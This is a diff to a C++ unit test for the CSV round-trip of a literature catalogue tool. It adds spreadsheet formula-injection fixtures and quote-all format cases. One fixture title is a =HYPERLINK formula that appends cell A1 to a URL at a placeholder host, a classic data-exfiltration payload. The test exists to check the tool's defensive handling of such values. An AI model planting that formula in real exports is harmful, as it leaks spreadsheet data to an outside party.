@@ -100,15 +100,36 @@ class RoundTrip : public Import, public ::testing::WithParamInterface<Format> {
         second.nummer = 2;
         catalogue(
             "k.lit",
-            {.passwort = tooltest::scrambled("geheim"), .MaxMemoZahl = "2", .memodir = "memos"},
-            {full, without, second});
+            {.passwort = tooltest::scrambled("geheim"), .MaxMemoZahl = "3", .memodir = "memos"},
+            {full, without, second, formulas()});
         std::filesystem::create_directory(dir.path() / "memos");
         write("memos/1.lit", memo1);
         write("memos/2.lit", memo2);
+        write("memos/3.lit", memo3);
+    }
+    // Fields that a spreadsheet would take for formulas, and fields that begin with
+    // the apostrophe that guards them.
+    static fixture::Fields formulas() {
+        fixture::Fields f;
+        f.Titel = "=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")";
+        f.Name = "+49 30";
+        f.Vorname = "-";
+        f.Verlag = "@Verlag";
+        f.diskriptor[0] = "\tTab";
+        f.diskriptor[1] = "\rCR";
+        f.diskriptor[2] = "'Tis";
+        f.diskriptor[3] = "''";
+        f.diskriptor[4] = "=1+1";
+        f.ISBN = "-1";
+        f.Abgdatum = "'";
+        f.signatur = "@1";
+        f.nummer = 3;
+        return f;
     }
     const std::string memo1 = memoFile(
         {"Erste Zeile", "zweite; mit \"Zitat\", Komma", "", "\xDCmlaut \x80", "Tab\there"});
     const std::string memo2 = memoFile({std::string(148, 'm')});
+    const std::string memo3 = memoFile({"=SUMME(A1:A9)", "'Zitat"});
 };
 
 TEST_P(RoundTrip, ExportOfTheImportIsTheExport) {
@@ -129,6 +150,7 @@ TEST_P(RoundTrip, ExportOfTheImportIsTheExport) {
     if (GetParam().withMemos) {
         EXPECT_EQ(read("neu-memos/1.lit"), memo1);
         EXPECT_EQ(read("neu-memos/2.lit"), memo2);
+        EXPECT_EQ(read("neu-memos/3.lit"), memo3);
     }
 }
 
@@ -140,6 +162,10 @@ INSTANTIATE_TEST_SUITE_P(
                       Format{"CrLfWithMemos", {"--crlf", "--with-memos"}, true},
                       Format{"SemicolonBomCrLfWithMemos",
                              {"--separator", ";", "--bom", "--crlf", "--with-memos"},
+                             true},
+                      Format{"QuoteAll", {"--quote-all"}, false},
+                      Format{"QuoteAllSemicolonWithMemos",
+                             {"--quote-all", "--separator", ";", "--with-memos"},
                              true}),
     [](const auto& info) { return std::string(info.param.name); });
 
